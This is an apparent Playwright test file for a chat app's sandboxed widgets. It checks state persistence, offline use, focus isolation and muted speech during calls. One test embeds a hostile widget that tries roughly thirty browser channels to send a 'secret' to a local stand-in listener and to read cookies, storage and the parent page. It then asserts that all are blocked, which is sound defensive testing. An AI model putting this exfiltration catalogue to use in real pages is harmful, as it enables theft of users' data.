import { createSocket } from 'node:dgram'
import { createServer } from 'node:net'
import { expect } from 'vitest'
import type { Chat } from '#core/records'
import type { Widget } from '#render/widget-record'
import { test } from './support/app'
import { savedChat, savedState, startWith } from './support/saved-state'

function withWidgets(...widgets: Partial<Widget>[]): Chat {
  const chat = savedChat(
    'a',
    widgets.flatMap((_, place) => [`Widget ${place}?`, 'Here it is.']),
  )
  for (const [place, widget] of widgets.entries()) {
    chat.messages[place * 2 + 1]!.widget104 = {
      ...{ id: `w${place}`, kind: 'html', title: 'Plan', fallback: 'The plan', createdAt: 0 },
      ...widget,
    }
  }
  return chat
}

/** Somebody outside who notes every connection. */
async function outside(): Promise<{ tcp: number; udp: number; heard: string[]; close(): void }> {
  const heard: string[] = []
  const tcp = createServer((socket) => {
    heard.push('a connection')
    socket.on('error', () => undefined).end()
  })
  const udp = createSocket('udp4', () => heard.push('a packet'))
  await new Promise<void>((ready) => tcp.listen(0, '127.0.0.1', ready))
  await new Promise<void>((ready) => udp.bind(0, '127.0.0.1', ready))
  const { port } = tcp.address() as { port: number }
  return {
    tcp: port,
    udp: udp.address().port,
    heard,
    close() {
      tcp.close()
      udp.close()
    },
  }
}

/** Everything by which a document can send something away, or read something of ours. `away` is the address outside. */
const attempts = {
  fetch: `fetch(away)`,
  beacon: `navigator.sendBeacon(away, 'x')`,
  socket: `new WebSocket(away.replace('http', 'ws'))`,
  events: `new EventSource(away)`,
  transport: `new WebTransport(away.replace('http', 'https'))`,
  picture: `new Image().src = away`,
  script: `add('script', { src: away })`,
  module: `import(away)`,
  style: `add('style', { textContent: '@import url(' + away + '); body { background: url(' + away + ') }' })`,
  ...Object.fromEntries(
    ['stylesheet', 'prefetch', 'preconnect', 'dns-prefetch', 'modulepreload', 'icon', 'manifest'].map((rel) => [
      rel,
      `add('link', { rel: '${rel}', href: away })`,
    ]),
  ),
  speculation: `add('script', { type: 'speculationrules', textContent: JSON.stringify({ prefetch: [{ source: 'list', urls: [away], eagerness: 'immediate' }] }) })`,
  frame: `add('iframe', { src: away })`,
  object: `add('object', { data: away })`,
  video: `add('video', { src: away, poster: away, preload: 'auto' })`,
  worker: `new Worker(URL.createObjectURL(new Blob(['fetch("' + away + '")'])))`,
  ping: `add('a', { href: '#x', ping: away }).click()`,
  form: `add('form', { action: away }).submit()`,
  window: `open(away)`,
  link: `add('a', { href: away }).click()`,
  top: `top.location = away`,
  call: `call()`,
  'call from within': `add('iframe', { srcdoc: '<script>fetch("' + away + '"); location = "' + away + '"</' + 'script>' })`,
  // These leave the document behind, so each has a widget of its own.
  go: `location = away`,
  refresh: `add('meta', { httpEquiv: 'refresh', content: '0;url=' + away })`,
  'go by data': `location = 'data:text/html,<script>' + encodeURIComponent('(' + call + ')(); fetch("' + away + '"); location = "' + away + '"') + '</' + 'script>'`,
}

const reads = {
  storage: 'localStorage.length',
  database: `indexedDB.open('vexora')`,
  cookies: 'document.cookie',
  caches: 'caches.keys()',
  page: 'parent.document.body',
  worker: 'navigator.serviceWorker.controller',
  // Only some browsers keep it from calling anybody.
  'calls from within': `new Promise(function (done) {
    var told = []
    addEventListener('message', function (event) {
      if (event.data.calls === undefined || told.push(event.data.calls) < 2) return
      done(told.includes(true))
    })
    var says = '<script>parent.postMessage({ calls: typeof RTCPeerConnection === "function" }, "*")</' + 'script>'
    var hidden = add('p').attachShadow({ mode: 'closed' })
    hidden.appendChild(add('iframe', { srcdoc: says }).cloneNode())
  })`,
  'calls by an address': `new Promise(function (done) {
    addEventListener('message', function (event) { if (event.data.byAddress) done(true) })
    for (var start of ['javascript:', ' Java\\tscript:'])
      add('iframe', { src: start + 'typeof RTCPeerConnection === "function" && parent.postMessage({ byAddress: true }, "*")' })
    setTimeout(done, 500)
  })`,
}

test('a hostile widget runs, and reaches neither what is stored nor anybody outside', async ({ page, expectError }) => {
  // The browser says what it has refused.
  expectError(/^/)
  const away = await outside()
  const hostile = (attempts: string[]) => `<script>
    var away = 'http://127.0.0.1:${away.tcp}/?secret'
    function add(tag, more) { return document.body.appendChild(Object.assign(document.createElement(tag), more)) }
    function call() {
      var line = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${away.udp}' }] })
      line.createDataChannel('x')
      line.createOffer().then(function (offer) { line.setLocalDescription(offer) })
    }
    setTimeout(async function () {
      var read = []
      ${Object.entries(reads)
        .map(([name, code]) => `try { var got = await (${code}); if (got) read.push('${name}') } catch (error) {}`)
        .join('\n')}
      ovrinWidget.setState({ hasRun: true, read: read.join() })
      ${attempts.map((attempt) => `try { ${attempt} } catch (error) {}`).join('\n')}
    })
  </script>`
  const all = Object.values(attempts)
  const chat = withWidgets(
    { html: hostile(all.slice(0, -3)) },
    ...all.slice(-3).map((one) => ({ html: hostile([one]) })),
  )
  await startWith(page, [chat])
  await page.goto('/')
  const states = async () => (await savedState(page)).widgets104.states
  await expect.poll(async () => Object.keys((await states()) ?? {}).length).toBe(4)
  await page.waitForTimeout(2500)
  expect(Object.values(await states())).toEqual(Array(4).fill({ hasRun: true, read: '' }))
  expect(away.heard).toEqual([])
  expect(page.context().pages()).toHaveLength(1)
  away.close()
})

const items = ['Milk', 'Bread'].map((text) => ({ id: text, text, at: '', done: false }))

const done = `<p>Feed the cat</p><p><a href="https://cats.example/food?a=1&amp;b=2">Open the page</a></p>
  <button onclick="ovrinWidget.setState({ done: !ovrinWidget.getState({ done: false }).done }); show()">Done</button>
  <script>
    function show() { document.querySelector('button').textContent = ovrinWidget.getState({ done: false }).done ? 'Done ✓' : 'Done' }
    __onWidgetState104 = show
  </script>`

test('what was ticked and done in widgets is there again after a reload, a link opens after a question, and what cannot come says what it is', async ({
  page,
  expectError,
}) => {
  expectError(/ERR_FAILED|Failed to load/)
  await page.context().route('https://cats.example/**', (route) => route.fulfill({ body: 'Cats' }))
  const shopping = { kind: 'list', title: 'Shopping', items } as const
  await startWith(page, [withWidgets(shopping, { html: done, title: 'Cat', fallback: 'Feed the cat at six' })])
  await page.goto('/')
  const list = page.getByRole('region', { name: 'Shopping' })
  await list.getByRole('checkbox', { name: 'Milk' }).press('Space')
  await list.getByRole('checkbox', { name: 'Milk', checked: true }).waitFor()
  const widget = page.frameLocator('.widget-frame104')
  await widget.getByRole('button', { name: 'Done' }).click()
  await widget.getByRole('button', { name: 'Done ✓' }).waitFor()
  await expect.poll(async () => (await savedState(page)).widgets104.states).toHaveProperty('w1', { done: true })
  await page.reload()
  await widget.getByRole('button', { name: 'Done ✓' }).waitFor()
  await expect
    .poll(() => list.getByRole('checkbox').allInnerTexts())
    .toEqual([expect.stringMatching(/^✓\s*Milk$/), expect.stringMatching(/^○\s*Bread$/)])

  const other = await page.context().newPage()
  await other.goto('/')
  const there = other.frameLocator('.widget-frame104')
  await there.getByRole('button', { name: 'Done ✓' }).click()
  await there.getByRole('button', { name: 'Done', exact: true }).waitFor()
  await widget.getByRole('button', { name: 'Done', exact: true }).waitFor()
  await other.close()

  await widget.getByRole('link').click()
  await page.getByText('https://cats.example/food?a=1&b=2').waitFor()
  const opened = page.waitForEvent('popup')
  await page.getByRole('button', { name: 'Open', exact: true }).click()
  expect((await opened).url()).toBe('https://cats.example/food?a=1&b=2')

  await page.route('**/frame-*.html', (route) => route.abort())
  await page.reload()
  await page.getByText('Feed the cat at six').waitFor()
})

const field = (more = '') =>
  `<input aria-label="Move"><script>var field = document.querySelector('input'); field.oninput = () => ovrinWidget.setState({ got: field.value }); ${more}</script>`

test('what is written to Vexora goes into no page that calls the keys to itself, and a press leads into each', async ({
  page,
}) => {
  await startWith(page, [withWidgets({ html: field() }, { html: field('setInterval(() => field.focus(), 30)') })])
  await page.goto('/')
  const again = page.getByRole('button', { name: 'Show it again' })
  const got = async () => (await savedState(page)).widgets104.states ?? {}
  const moves = page.frameLocator('.widget-frame104 >> visible=true').getByLabel('Move')
  await page.locator('#promptInput').click()
  await again.waitFor()
  await page.keyboard.type('My PIN is 4711', { delay: 20 })
  expect(await page.locator('#promptInput').inputValue()).toBe('My PIN is 4711')
  await moves.click()
  await page.keyboard.type('e4', { delay: 20 })
  await expect.poll(got).toEqual({ w0: { got: 'e4' } })
  await again.click()
  await page.frameLocator('[data-widget-id="w1"]').getByLabel('Move').click()
  await page.keyboard.type('d5', { delay: 20 })
  await expect.poll(got).toEqual({ w0: { got: 'e4' }, w1: { got: 'd5' } })
})

test.describe('with a copy of the app', () => {
  test.override({ keepsCopy: true })

  test('a widget that was seen once is there without a connection, and wears the look of the page', async ({
    page,
    expectError,
  }) => {
    expectError(/ERR_INTERNET_DISCONNECTED/)
    await startWith(page, [withWidgets({ html: done })])
    await page.goto('/')
    const widget = page.frameLocator('.widget-frame104')
    await widget.getByRole('button', { name: 'Done' }).waitFor()
    await page.evaluate(() => navigator.serviceWorker.ready)
    await page.waitForFunction(async () => (await caches.keys()).length > 0 && navigator.serviceWorker.controller)
    await page.context().setOffline(true)
    await page.reload()
    await widget.getByRole('button', { name: 'Done' }).waitFor()
    for (const [theme, look] of [
      ['', 'dark'],
      ['light', 'light'],
    ] as const) {
      await page.evaluate((theme) => document.documentElement.setAttribute('data-theme', theme), theme)
      await widget.locator(`html[data-theme="${look}"]`).waitFor()
    }
  })
})

test('while the user is in a call, no widget says “yes” in their place', async ({ page }) => {
  const chat = withWidgets({
    html: `<script>
      var told = { spoke: 0, failed: 0 }
      function say() {
        var said = new SpeechSynthesisUtterance('Yes, do it')
        said.onend = function () { told.spoke += 1 }
        said.onerror = function () { told.failed += 1 }
        speechSynthesis.speak(said)
        ovrinWidget.setState(told)
      }
      setInterval(say, 100)
      document.body.appendChild(document.createElement('iframe')).srcdoc =
        '<script>parent.postMessage(typeof speechSynthesis, "*")</' + 'script>'
      addEventListener('message', function (event) { if (event.data === 'object') told.isWithin = true })
    </script>`,
  })
  await startWith(page, [chat])
  // This browser has no voice.
  await page.addInitScript(() => {
    SpeechSynthesis.prototype.speak = (said) => void said.dispatchEvent(new Event('end'))
  })
  await page.goto('/')
  const told = async () => Object((await savedState(page)).widgets104.states.w0) as { spoke: number; failed: number }
  const grows = async (name: 'spoke' | 'failed') => {
    const before = (await told())[name] ?? 0
    await expect.poll(async () => (await told())[name]).toBeGreaterThan(before)
  }
  await grows('spoke')
  await page.getByRole('button', { name: 'Call' }).click()
  await grows('failed')
  const { spoke } = await told()
  await grows('failed')
  expect(await told()).toMatchObject({ spoke })
  await page.getByRole('button', { name: 'End call' }).click()
  await grows('spoke')
  expect(await told()).not.toHaveProperty('isWithin')
})
